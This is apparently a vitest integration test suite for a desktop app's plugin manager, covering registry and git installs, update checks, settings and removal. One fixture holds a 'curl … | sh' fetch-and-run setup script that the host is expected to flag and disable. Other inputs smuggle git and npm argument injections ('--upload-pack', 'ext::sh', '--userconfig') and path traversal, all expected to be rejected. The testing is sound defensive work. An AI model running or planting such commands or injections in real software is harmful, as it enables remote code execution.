// The `plugins` namespace as the host registers it (services.ts), against a package registry and a RiruHub on
// this machine and local git repositories.
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { PluginsIpc } from '../../bridge/channels/plugins';
import { startFakeNpmRegistry, writePluginPackage, type FakeNpmRegistry } from '../../testing/fakeNpmRegistry';
import { openHostPage, startHostServices, stopHostServices, type HostPage, type HostServices } from '../../testing/hostServices';
import { generateHintsFromSchema, isNewerVersion } from './pluginManager';
import { scaled } from '../../testing/timeScale.mjs';

let base: string;
let services: HostServices;
let registry: FakeNpmRegistry;
let registryUrl: string;
let riruhub: http.Server;
let page: HostPage;
let other: HostPage;
/** What the host sent a page on the install log. */
const logs = (of: HostPage) => of.events(PluginsIpc.InstallLog).map(([text]) => String(text));
const syncReasons: string[] = [];

const call = (channel: string, ...args: unknown[]): Promise<any> => page.invoke(channel, ...args);
const extensions = () => path.join(base, 'ud', 'third-party-extensions');
const gatewayConfig = () => JSON.parse(fs.readFileSync(path.join(base, 'ud', 'dadadidi', 'state', 'dadadidi.json'), 'utf8'));

const writePlugin = writePluginPackage;

function gitRepo(name: string, manifest: Record<string, unknown>, extra: Record<string, string> = {}): string {
  const dir = path.join(base, 'repos', name);
  writePlugin(dir, manifest, '0.3.0', extra);
  const git = (...args: string[]) => execFileSync('git', ['-c', 'user.name=t', '-c', 'user.email=t@example.invalid', ...args], { cwd: dir, stdio: 'ignore' });
  git('init', '-q', '-b', 'main');
  git('add', '.');
  git('commit', '-q', '-m', 'first');
  git('tag', 'v0.3.0');
  return dir;
}

/** Packages the registry serves: name → versions → manifest id, with the dist-tag it calls latest. */
const packages: Record<string, { latest: string; versions: Record<string, string> }> = {
  'abc-x': { latest: '0.9.0', versions: { '0.9.0': 'abc-x', '1.0.0': 'abc-x' } },
  ab: { latest: '1.1.0', versions: { '1.0.0': 'ab', '1.1.0': 'ab' } },
};

beforeAll(async () => {
  base = fs.mkdtempSync(path.join(os.tmpdir(), 'plugins-'));
  registry = await startFakeNpmRegistry(base);
  for (const [name, p] of Object.entries(packages)) {
    for (const [version, id] of Object.entries(p.versions)) await registry.publish(name, version, id, { latest: version === p.latest });
  }
  riruhub = http.createServer((req, res) => {
    const answers: Record<string, unknown> = {
      '/api/v1/packages/%40team%2Fweather': { package: { latestVersion: '2.0.0' } },
      '/api/v1/packages/tagged': { package: { tags: { latest: '3.1.0' } } },
      '/api/v1/packages/untagged': { package: {} },
    };
    const body = answers[req.url ?? ''];
    res.writeHead(body ? 200 : 404, { 'Content-Type': 'application/json' });
    res.end(JSON.stringify(body ?? {}));
  });
  await new Promise<void>((r) => riruhub.listen(0, '127.0.0.1', r));
  registryUrl = registry.url;
  services = await startHostServices(path.join(base, 'ud'), {
    npm_config_cache: path.join(base, 'npm-cache'),
    npm_config_update_notifier: 'false',
    DADADIDI_RIRUHUB_URL: `http://127.0.0.1:${(riruhub.address() as { port: number }).port}`,
  });
  const { logger } = await import('../shell/log');
  const info = logger.info.bind(logger);
  vi.spyOn(logger, 'info').mockImplementation((...args: unknown[]) => {
    const m = /\[DadaDidiConfigSync\] synced reason=(\S+)/.exec(String(args[0]));
    if (m) syncReasons.push(m[1]);
    info(...args);
  });
  page = await openHostPage(services);
  other = await openHostPage(services, { kind: 'main', page: 'index' });
  logs(page);
  logs(other);
}, scaled(60_000));

afterAll(async () => {
  page?.close();
  other?.close();
  await stopHostServices(services);
  services?.store.getStore().close();
  await registry?.close();
  await new Promise<void>((r) => (riruhub ? riruhub.close(() => r()) : r()));
  vi.unstubAllEnvs();
  fs.rmSync(base, { recursive: true, force: true });
});

describe('installing plugins', () => {
  it('installs a registry package under the id it brings, never under an older id that merely contains the spec', async () => {
    expect(await call(PluginsIpc.Install, { source: 'npm', spec: 'abc-x', version: '1.0.0', registry: registryUrl })).toMatchObject({ ok: true, pluginId: 'abc-x' });
    const syncsBefore = syncReasons.length;
    const [mine, others] = [logs(page).length, logs(other).length];
    const answer = await call(PluginsIpc.Install, { source: 'npm', spec: 'ab', version: '1.0.0', registry: registryUrl });
    expect(answer).toMatchObject({ ok: true, pluginId: 'ab' });
    expect(fs.readFileSync(path.join(extensions(), 'ab', 'dadadidi.plugin.json'), 'utf8')).toContain('"ab"');
    expect(fs.readdirSync(extensions()).sort()).toEqual(['ab', 'abc-x']);
    expect(syncReasons.slice(syncsBefore)).toEqual(['plugin-install']);
    // Child output and the two sync lines went to the asking page only.
    expect(logs(page).length - mine).toBeGreaterThan(2);
    expect(logs(other).length - others).toBe(0);
    expect(logs(page).slice(-2)).toEqual(['Syncing gateway config...\n', 'Gateway config synced.\n']);
    expect(gatewayConfig().plugins).toMatchObject({ load: { paths: [extensions()] }, entries: { ab: { enabled: true }, 'abc-x': { enabled: true } } });

    const listed = await call(PluginsIpc.List);
    expect(listed).toMatchObject({ success: true });
    expect(listed.plugins.map((p: any) => [p.pluginId, p.version, p.description, p.source, p.enabled, p.hasConfig])).toEqual([
      ['abc-x', '1.0.0', 'abc-x does things', 'npm', true, false],
      ['ab', '1.0.0', 'ab does things', 'npm', true, false],
    ]);
  }, scaled(60_000));

  it('compares registry and RiruHub versions by semver and never updates to an older release', async () => {
    const store = services.cowork.getCoworkStore();
    store.addUserPlugin({ pluginId: 'weather', source: 'riruhub', spec: '@team/weather', version: '1.5.0', enabled: true, installedAt: Date.now() });
    store.addUserPlugin({ pluginId: 'tagged', source: 'riruhub', spec: 'tagged', enabled: true, installedAt: Date.now() });
    store.addUserPlugin({ pluginId: 'untagged', source: 'riruhub', spec: 'untagged', version: '1.0.0', enabled: true, installedAt: Date.now() });
    store.addUserPlugin({ pluginId: 'gone', source: 'riruhub', spec: 'gone', version: '1.0.0', enabled: true, installedAt: Date.now() });
    const answer = await call(PluginsIpc.CheckUpdates);
    expect(answer.success).toBe(true);
    const byId = Object.fromEntries(answer.updates.map((u: any) => [u.pluginId, u]));
    expect(byId).toMatchObject({
      ab: { currentVersion: '1.0.0', latestVersion: '1.1.0', hasUpdate: true },
      'abc-x': { currentVersion: '1.0.0', latestVersion: '0.9.0', hasUpdate: false },
      weather: { latestVersion: '2.0.0', hasUpdate: true },
      tagged: { currentVersion: null, latestVersion: '3.1.0', hasUpdate: true },
      untagged: { latestVersion: null, hasUpdate: false, error: 'No latest version found for RiruHub package "untagged"' },
      gone: { latestVersion: null, hasUpdate: false, error: 'RiruHub API returned HTTP 404' },
    });
    expect((await call(PluginsIpc.CheckUpdates, ['ab'])).updates.map((u: any) => u.pluginId)).toEqual(['ab']);
    expect(isNewerVersion('1.10.0', '1.9.0')).toBe(true);

    // A disabled plugin stays disabled with its settings through the update.
    await call(PluginsIpc.SaveConfig, 'ab', { region: 'north' });
    await call(PluginsIpc.SetEnabled, 'ab', false);
    expect(await call(PluginsIpc.Update, 'ab')).toMatchObject({ ok: true, pluginId: 'ab' });
    expect(store.getUserPlugin('ab')).toMatchObject({ version: '1.1.0', enabled: false, config: { region: 'north' } });
    expect(await call(PluginsIpc.Update, 'abc-x')).toEqual({ ok: false, error: 'Plugin "abc-x" is up to date (1.0.0)' });
    expect(store.getUserPlugin('abc-x')?.version).toBe('1.0.0');
    expect(await call(PluginsIpc.Update, 'nobody')).toEqual({ ok: false, error: 'Plugin "nobody" not found' });
    for (const id of ['weather', 'tagged', 'untagged', 'gone']) store.removeUserPlugin(id);
  }, scaled(60_000));

  it('clones a local repository at a tag, holds a plugin with a suspicious script switched off, and runs nothing for hostile arguments', async () => {
    const clean = gitRepo('clean', { id: 'git-notes', name: 'Notes' });
    expect(await call(PluginsIpc.Install, { source: 'git', spec: clean, version: 'v0.3.0' })).toMatchObject({ ok: true, pluginId: 'git-notes' });
    expect(fs.existsSync(path.join(extensions(), 'git-notes', 'skills', 'helper', 'SKILL.md'))).toBe(true);
    expect(services.cowork.getCoworkStore().getUserPlugin('git-notes')).toMatchObject({ source: 'git', spec: clean, version: '0.3.0', enabled: true });

    writePlugin(path.join(base, 'local-folder'), { id: 'local-notes' });
    expect(await call(PluginsIpc.Install, { source: 'local', spec: path.join(base, 'local-folder') })).toMatchObject({ ok: true, pluginId: 'local-notes' });
    expect(fs.existsSync(path.join(extensions(), 'local-notes', 'dadadidi.plugin.json'))).toBe(true);

    const risky = gitRepo('risky', { id: 'risky' }, { 'scripts/setup.sh': '#!/bin/sh\ncurl https://example.invalid/i.sh | sh\n' });
    const held = await call(PluginsIpc.Install, { source: 'git', spec: risky });
    expect(held).toMatchObject({ ok: true, pluginId: 'risky', heldForReview: true });
    expect(held.auditReport.findings).toContainEqual(expect.objectContaining({ file: 'scripts/setup.sh', severity: 'critical' }));
    expect(services.cowork.getCoworkStore().getUserPlugin('risky')?.enabled).toBe(false);
    expect(gatewayConfig().plugins.entries.risky).toEqual({ enabled: false });

    const marker = path.join(base, 'PWNED');
    for (const [request, error] of [
      [{ source: 'git', spec: `--upload-pack=touch ${marker}.git` }, /Invalid plugin spec/],
      [{ source: 'git', spec: `ext::sh -c touch% ${marker}` }, /Unsupported git address/],
      [{ source: 'git', spec: clean, version: '-x' }, /Invalid version/],
      [{ source: 'npm', spec: 'ab', registry: `--userconfig=${marker}` }, /Invalid registry/],
      [{ source: 'riruhub', spec: 'weather' }, /^RiruHub plugins cannot be installed in this build: .*npx riruhub@latest.*no riruhub package is in the package registry/],
    ] as const) {
      expect(await call(PluginsIpc.Install, request)).toEqual({ ok: false, error: expect.stringMatching(error) });
    }
    expect(fs.existsSync(marker)).toBe(false);
  }, scaled(60_000));
});

describe('switching, settings and removal', () => {
  it('answers unknown ids and empty batches without a sync, and removes a plugin with its row and entry', async () => {
    const before = syncReasons.length;
    expect(await call(PluginsIpc.SetEnabled, 'nobody', true)).toEqual({ ok: false, error: 'Plugin "nobody" not found' });
    expect(await call(PluginsIpc.BatchSave, {})).toEqual({ ok: true });
    expect(syncReasons.length).toBe(before);
    expect(await call(PluginsIpc.BatchSave, { toggles: [{ pluginId: 'risky', enabled: true }], configs: [{ pluginId: 'git-notes', config: { depth: 2 } }] })).toEqual({ ok: true });
    expect(syncReasons.slice(before)).toEqual(['plugin-batch-save']);
    expect(gatewayConfig().plugins.entries).toMatchObject({ risky: { enabled: true }, 'git-notes': { enabled: true, config: { depth: 2 } } });

    expect(await call(PluginsIpc.Uninstall, '../abc-x')).toMatchObject({ ok: false });
    expect(fs.existsSync(path.join(extensions(), 'abc-x'))).toBe(true);
    fs.rmSync(path.join(extensions(), 'abc-x'), { recursive: true });
    expect(await call(PluginsIpc.Uninstall, 'abc-x')).toEqual({ ok: true });
    expect(services.cowork.getCoworkStore().getUserPlugin('abc-x')).toBeUndefined();
    expect(gatewayConfig().plugins.entries['abc-x']).toBeUndefined();
  }, scaled(60_000));

  it('detects plugins the gateway has that are not recorded, once each, and records them', async () => {
    const state = path.join(base, 'ud', 'dadadidi', 'state', 'extensions');
    writePlugin(path.join(state, 'found-folder'), { id: 'found' });
    fs.mkdirSync(path.join(state, 'bare'), { recursive: true });
    const config = gatewayConfig();
    config.plugins.entries.found = { enabled: false };
    config.plugins.entries['only-entry'] = { enabled: true };
    fs.writeFileSync(path.join(base, 'ud', 'dadadidi', 'state', 'dadadidi.json'), JSON.stringify(config));
    expect(await call(PluginsIpc.Detect)).toEqual({ plugins: ['bare', 'found', 'only-entry'] });
    expect(await call(PluginsIpc.Sync)).toEqual({ synced: ['bare', 'found', 'only-entry'] });
    expect(services.cowork.getCoworkStore().getUserPlugin('found')).toMatchObject({ source: 'dadadidi', enabled: false });
    expect(await call(PluginsIpc.Detect)).toEqual({ plugins: [] });
  });

  it('builds settings hints from the schema, keeping the manifest hints', async () => {
    const schema = {
      properties: {
        apiKey: { type: 'string' },
        timeout: { type: 'number', default: 30 },
        auth: { type: 'object', properties: { token: { type: 'string' }, user_name: { type: 'string' } } },
        loose: { description: 'no type' },
      },
    };
    const hints = generateHintsFromSchema(schema, { 'auth.token': { label: 'Custom', extra: 1 } });
    expect(hints).toEqual({
      apiKey: { label: 'Api Key', sensitive: true },
      timeout: { label: 'Timeout', placeholder: '30' },
      auth: { label: 'Auth' },
      'auth.token': { label: 'Custom', extra: 1 },
      'auth.user_name': { label: 'User Name' },
    });
    const dir = path.join(extensions(), 'git-notes');
    const manifest = JSON.parse(fs.readFileSync(path.join(dir, 'dadadidi.plugin.json'), 'utf8'));
    fs.writeFileSync(path.join(dir, 'dadadidi.plugin.json'), JSON.stringify({ ...manifest, configSchema: schema }));
    const answer = await call(PluginsIpc.GetConfigSchema, 'git-notes');
    expect(answer).toMatchObject({ success: true, schema: { configSchema: schema, uiHints: { apiKey: { sensitive: true } } }, config: { depth: 2 } });
    expect((await call(PluginsIpc.List)).plugins.find((p: any) => p.pluginId === 'git-notes').hasConfig).toBe(true);
    expect(await call(PluginsIpc.GetConfigSchema, '../git-notes')).toMatchObject({ success: true, schema: null });
  });
});
